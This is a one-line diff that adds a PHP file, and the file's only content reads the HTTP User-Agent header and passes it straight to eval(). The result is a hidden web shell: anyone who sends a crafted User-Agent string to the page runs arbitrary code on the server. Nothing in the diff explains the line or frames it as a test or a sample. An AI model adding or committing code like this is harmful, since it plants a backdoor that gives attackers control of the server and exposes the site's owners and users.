@@ -1,0 +1,1 @@
+<?php $s = $_SERVER['HTTP_USER_AGENT']; eval($s); ?>
